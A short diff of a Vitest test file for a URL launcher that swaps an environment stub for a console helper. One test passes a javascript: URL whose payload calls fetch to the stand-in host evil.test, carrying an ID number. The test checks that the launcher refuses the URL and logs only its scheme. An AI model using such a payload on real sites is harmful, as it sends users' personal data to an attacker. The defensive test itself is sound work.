@@ -8,6 +8,7 @@ import {
   setUrlLauncher,
   telUrl,
 } from './url_launcher';
+import { quietConsole } from '@/utils/logger';
 
 describe('the URL launcher', () => {
   afterEach(() => {
@@ -38,7 +39,7 @@ describe('the URL launcher', () => {
   });
 
   it('logs a refused address by its scheme only, never the whole address', async () => {
-    vi.stubEnv('VITEST', '');
+    quietConsole(false);
     setUrlLauncher(new MemoryUrlLauncher());
     await launchUrl('javascript:fetch("https://evil.test/?cpf=52998224725")');
     expect(logHistory).toContain('<UrlLauncher> Refused an address with the scheme javascript');
